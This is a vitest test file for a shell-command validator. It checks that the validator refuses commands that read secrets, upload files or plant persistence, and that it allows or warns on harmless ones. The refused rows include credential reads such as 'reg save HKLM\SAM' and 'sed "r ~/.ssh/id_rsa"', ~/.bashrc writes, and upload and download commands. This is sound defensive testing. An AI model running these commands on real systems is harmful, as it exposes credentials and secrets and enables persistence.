import { beforeAll, describe, expect, it } from 'vitest';

import { CommandValidator } from './command-validator.js';
import { VALIDATOR_TEXTS as T } from './command-validator-types.js';
import { shellGrammars, warmShellGrammars } from './shell-grammars.js';

beforeAll(async () => {
  await shellGrammars().ready;
  await warmShellGrammars(shellGrammars());
});

const ENV = T.secretRead('the whole environment');

// What a program does by its arguments: each row reaches one reading of one program.
describe('programs judged by what their arguments make them do', () => {
  it.each<[string, string, string]>([
    // The environment, whole or by a name that holds secrets.
    ['linux', 'printenv', ENV],
    ['linux', 'printenv GITHUB_TOKEN', T.secretRead('the variable GITHUB_TOKEN')],
    ['linux', 'compgen -v', ENV],
    ['linux', 'ps e', ENV],
    ['win32', 'Get-ChildItem env:', ENV],
    ['win32', 'Get-ChildItem env:A*', ENV],
    ['win32', 'Get-Item env:API_KEY', ENV],
    ['win32', 'Set-Item env:PATH C:\\evil', T.envInjection('path')],
    // The registry, settings that run later, and resources used up.
    ['win32', 'reg save HKLM\\SAM sam.hiv', T.secretRead('a registry hive')],
    ['win32', 'reg export HKLM\\SYSTEM s.reg', T.secretRead('a registry hive')],
    ['win32', 'reg add HKCU\\x', T.persistence('a registry change (reg add)')],
    ['linux', 'defaults write com.apple.x y', T.persistence('a macOS setting')],
    ['linux', 'git config --edit', T.persistence('a git setting that runs a program (the editor)')],
    ['linux', 'git config core.pager "sh p.sh"', T.persistence('a git setting that runs a program (core.pager)')],
    ['linux', 'xargs -P 0 rm', T.resourceBomb('xargs without a bound on processes')],
    ['linux', 'xargs -P0 ls', T.resourceBomb('xargs without a bound on processes')],
    // Code and files reached through options.
    ['linux', 'less +!sh notes.txt', T.codeOption('less', '+!sh')],
    ['linux', 'sed -e "1e id" x.txt', T.codeOption('sed', '1e id')],
    ['linux', 'sed "s/a/b/e" x.txt', T.codeOption('sed', 's/a/b/e')],
    ['linux', 'sed "w ~/.bashrc" x.txt', T.protectedWrite('~/.bashrc')],
    ['linux', 'sed "s/a/b/w ~/.bashrc" x.txt', T.protectedWrite('~/.bashrc')],
    ['linux', 'sed "r ~/.ssh/id_rsa" x.txt', T.secretRead('"~/.ssh/id_rsa"')],
    ['linux', 'dd bs=1 if=~/.ssh/id_rsa', T.secretRead('"~/.ssh/id_rsa"')],
    ['win32', 'Invoke-WebRequest -Uri https://x.test -InFile notes.txt', T.upload('invoke-webrequest', 'notes.txt')],
    ['win32', 'Invoke-WebRequest -Uri https://x.test -OutFile ~/.bashrc', T.protectedWrite('~/.bashrc')],
    ['win32', 'bitsadmin /upload x', T.upload('bitsadmin', 'x')],
  ])('on %s, %j is refused', (platform, command, reason) => {
    expect(new CommandValidator({ platform }).validate(command)).toMatchObject({ verdict: 'deny', reason });
  });

  it.each<[string, string, string, string | null]>([
    ['linux', 'printenv HOME', 'allow', null],
    ['linux', 'ps aux', 'allow', null],
    ['win32', 'Get-ChildItem env:PATH', 'allow', null],
    ['win32', 'Set-Item env:COLOR blue', 'warn', null],
    ['win32', 'reg query HKLM\\Software\\x', 'allow', null],
    ['win32', 'reg flags HKLM\\x', 'warn', T.unknownOption('reg', 'flags')],
    ['linux', 'yes', 'warn', T.resourceBomb('yes')],
    ['linux', 'less +G notes.txt', 'warn', T.unknownOption('less', '+G')],
    ['linux', 'git config --get user.name', 'allow', null],
    ['linux', 'git config user.name bob', 'allow', null],
    ['linux', 'sed -f s.sed x.txt', 'warn', T.runsFile('sed')],
    ['linux', 'sed "$S" x.txt', 'warn', T.dynamicCode('sed')],
    ['linux', 'sed --sandbox -e "1e id" x.txt', 'allow', null],
    ['linux', 'sed -n p x.txt', 'allow', null],
    ['linux', 'dd bs=1 if=notes.txt', 'warn', null],
    ['win32', 'certutil -urlcache -f https://x.test a.exe', 'warn', T.unknownOption('certutil', '-urlcache')],
  ])('on %s, %j is judged %s', (platform, command, verdict, warning) => {
    const r = new CommandValidator({ platform }).validate(command);
    expect(r.verdict, String(r.reason)).toBe(verdict);
    if (warning !== null) expect(r.warnings).toContain(warning);
  });
});
